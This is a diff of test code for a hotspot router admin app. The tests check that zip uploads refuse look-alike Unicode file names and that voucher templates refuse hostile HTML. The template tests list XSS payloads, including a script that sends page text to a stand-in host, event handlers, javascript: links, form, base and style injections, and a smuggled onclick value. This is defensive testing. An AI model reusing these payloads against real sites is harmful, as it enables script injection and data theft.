@@ -222,6 +222,14 @@ describe('walled garden and server profiles', () => {
     const after = (await call('GET', path('hotspot-server-profiles'))).json().profiles;
     expect(after).toContainEqual({ ...profile, html_directory: 'hotspot_restau' });
   });
+
+  it('answers 404 for HTTP PAP on a server profile the router does not have', async () => {
+    const answer = await call('PUT', path('hotspot-server-profiles/*FFFF/http-pap'));
+    expect([answer.statusCode, answer.json().message]).toEqual([
+      404,
+      'Profil serveur hotspot introuvable.',
+    ]);
+  });
 });
 
 describe('files', () => {
@@ -443,6 +451,49 @@ describe('files', () => {
     expect(answer.status).toBe(422);
     expect(answer.body.message).toMatch(message);
   });
+  // Each beside a plain login.html, which it would pass for.
+  it.each([
+    ['U+00A0', 'login.html\u00A0', /login\.htmlU\+00A0 — .*caractère non autorisé \(U\+00A0\)/],
+    ['U+200A', 'login\u200A.html', /U\+200A/],
+    ['U+3000', 'login\u3000.html', /U\+3000/],
+    ['a Hangul filler', 'login\u3164.html', /U\+3164/],
+    ['a Hangul choseong filler', '\u115Flogin.html', /U\+115F/],
+    ['U+034F inside', 'log\u034Fin.html', /U\+034F/],
+    ['U+FE0F', 'login.html\uFE0F', /U\+FE0F/],
+    ['U+180B', 'login\u180B.html', /U\+180B/],
+    ['U+2800', 'login\u2800.html', /U\+2800/],
+    ['a private-use character', 'login\uE000.html', /U\+E000/],
+    ['U+FFFF', 'login\uFFFF.html', /U\+FFFF/],
+    ['a trailing space', 'login.html ', /ni finir par une espace/],
+    ['a trailing dot', 'login.html.', /finir par un point/],
+    ['a trailing space on a folder', 'img /login.html', /ni finir par une espace/],
+    [
+      'a compatibility form',
+      '\uFF4Cogin.html',
+      /« login\.html » et « ｌogin\.html » iraient au même endroit/,
+    ],
+  ])('refuses a look-alike name: %s', async (_label, name, message) => {
+    const archive = await zipOf([
+      { name: 'login.html', data: Buffer.from('a') },
+      { name, data: Buffer.from('b') },
+    ]);
+    const answer = await postForm(path('hotspot-files/zip/extract'), [
+      ['zip', new Blob([new Uint8Array(archive)]), 'x.zip'],
+    ]);
+    expect([answer.status, answer.body.message]).toEqual([422, expect.stringMatching(message)]);
+  });
+
+  it('takes names in other scripts and words apart by one space', async () => {
+    const archive = await zipOf([
+      { name: 'Café noir/page-accueil.html', data: Buffer.from('a') },
+      { name: 'صفحة/登录_1.html', data: Buffer.from('b') },
+    ]);
+    const answer = await postForm(path('hotspot-files/zip/extract'), [
+      ['zip', new Blob([new Uint8Array(archive)]), 'x.zip'],
+    ]);
+    expect(answer.status).toBe(200);
+  });
+
   it('checks the whole router path, prefix and entry, against the router limits', async () => {
     const long = await zipOf([{ name: `${'n'.repeat(200)}.html`, data: Buffer.from('x') }]);
     const deep = await zipOf([{ name: 'a/b/c/d/e/f/g/h.html', data: Buffer.from('x') }]);
@@ -476,26 +527,74 @@ describe('voucher template', () => {
     expect((await call('GET', path('template'))).json().source).toBe('database');
   });
 
+  // Templates copied from forums: whatever would run, post, load or move the page is refused.
   it.each([
-    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://ailleurs.example">'],
-    ['a refresh in capitals, unquoted', '<META HTTP-EQUIV=Refresh CONTENT="0">'],
-    ['an encoded refresh', '<meta content="0" http-equiv="&#114;efresh">'],
+    [
+      'a script',
+      "<script>new Image().src='http://127.0.0.1:9/?'+document.body.innerText</script>",
+      '<script>',
+    ],
+    ['an event handler', '<img src="" onerror="fetch(1)">', 'attribut onerror'],
+    [
+      'a refresh',
+      '<meta http-equiv="refresh" content="0;url=https://ailleurs.example">',
+      '<meta http-equiv>',
+    ],
+    [
+      'a refresh in capitals, unquoted',
+      '<META HTTP-EQUIV=Refresh CONTENT="0">',
+      '<meta http-equiv>',
+    ],
+    ['an encoded refresh', '<meta content="0" http-equiv="&#114;efresh">', '<meta http-equiv>'],
+    [
+      'a quoted ">" before the refresh',
+      '<meta name=">" http-equiv="refresh" content="0">',
+      '<meta http-equiv>',
+    ],
     [
       'a refresh split by a tag',
       '<meta <?php if ($template_type == \'thermal\'): ?><?php endif; ?>http-equiv="refresh" content="0">',
+      '<meta http-equiv>',
     ],
-  ])('refuses a template that would move the page elsewhere: %s', async (_label, content) => {
+    [
+      'a tag named by a value',
+      '<<?= $router_name ?> http-equiv="refresh" content="0">',
+      'balise nommée par une variable',
+    ],
+    ['a base', '<base href="http://127.0.0.1:9/">', '<base>'],
+    ['a form', '<form action="http://127.0.0.1:9/"><b>x</b></form>', '<form>'],
+    ['a frame', '<iframe srcdoc="<script>1</script>"></iframe>', '<iframe>'],
+    ['an object', '<object data="x.swf"></object>', '<object>'],
+    ['an outside image', '<img src="http://127.0.0.1:9/pixel.gif">', 'image extérieure'],
+    [
+      'a style that loads',
+      '<div style="background:u\\72l(http://127.0.0.1:9/)">x</div>',
+      'url(http://127.0.0.1:9/)',
+    ],
+    ['a style sheet import', '<style>@import "http://127.0.0.1:9/a.css";</style>', '@import'],
+    ['an SVG script', '<svg><script>1</script></svg>', '<svg>'],
+    ['a link', '<a href="javascript:alert(1)">x</a>', '<a>'],
+    [
+      'only in one format',
+      "<?php if ($template_type == 'small'): ?><script>1</script><?php endif; ?>",
+      '<script>',
+    ],
+  ])('refuses a hostile template, saying what: %s', async (_label, content, what) => {
+    const before = (await call('GET', path('template'))).json().content;
     const refused = await call('PUT', path('template'), { template_content: content });
     expect(refused.statusCode).toBe(422);
-    expect(refused.json().message).toBe(
-      'Le modèle ne peut pas contenir de balise <meta http-equiv> (comme une redirection « refresh ») : elle ferait quitter la page des tickets.',
+    expect(refused.json().message).toBe(`Le modèle contient un élément interdit : ${what}.`);
+    expect((await call('GET', path('template'))).json().content).toBe(before);
+  });
+
+  it('keeps what a ticket layout is made of', async () => {
+    const layout =
+      '<meta name="viewport" content="width=device-width"><style>.t{color:#123}</style>' +
+      '<table class="t" style="width:100%"><tr><td colspan="2"><b><?= $username ?></b></td></tr></table>' +
+      '<img class="qr" src="<?= $qr_code ?>" alt="QR">';
+    expect((await call('PUT', path('template'), { template_content: layout })).statusCode).toBe(
+      200,
     );
-    expect((await call('GET', path('template'))).json().content).not.toMatch(/http-equiv/i);
-    // An ordinary meta tag is the operator's to keep.
-    expect(
-      (await call('PUT', path('template'), { template_content: '<meta name="x" content="1">' }))
-        .statusCode,
-    ).toBe(200);
   });
 
   it("previews a router's tickets as its print does: the built-in card, its layout and its host", async () => {
@@ -586,7 +685,7 @@ describe('voucher template', () => {
     expect(templated.page.headers.get('cache-control')).toBe('no-store');
     expect(templated.html).toContain(`Lot ${comment} · 1 ticket(s)`);
     expect(templated.html).toContain(
-      '[default] &lt;script&gt;x&lt;/script&gt; &lt;b&gt;T1&lt;/b&gt;/p&quot;w Jour 1d 500 XOF http://wifi.login</div>',
+      '[default] &lt;script&gt;x&lt;/script&gt; &lt;b&gt;T1&lt;/b&gt;/p"w Jour 1d 500 XOF http://wifi.login</div>',
     );
     expect(templated.html).not.toMatch(/THERMIQUE|<script>|<b>T1/);
     expect(templated.html).not.toContain('Profil :');
@@ -599,6 +698,21 @@ describe('voucher template', () => {
     const builtIn = await printPage('R6');
     expect(builtIn.html).toContain('Profil : Jour');
     expect(builtIn.html).not.toContain('[default]');
+
+    // Values make no tag and no attribute, and a template stored before the save check ran is
+    // cleaned on the page all the same.
+    v7.menu('/ip/hotspot/user').add({ name: 'a onclick=steal()', profile: 'Jour', comment });
+    server.ctx.db.prepare('UPDATE routers SET name = ? WHERE id = ?').run('meta', ids.R7);
+    server.ctx.db
+      .prepare('UPDATE router_templates SET content = ? WHERE router_id = ?')
+      .run(
+        '<<?= $router_name ?> http-equiv="refresh" content="0;url=http://127.0.0.1:9/">' +
+          '<div class=<?= $username ?>>x</div><script>steal()</script>',
+        ids.R7,
+      );
+    const hostile = (await printPage('R7')).html;
+    expect(hostile).toContain('<div class="a onclick=steal()">x</div>');
+    expect(hostile).not.toMatch(/refresh|<script|"\s+onclick|127\.0\.0\.1:9/i);
 
     // A template stored before the language refused what it holds is not printed half-way.
     server.ctx.db
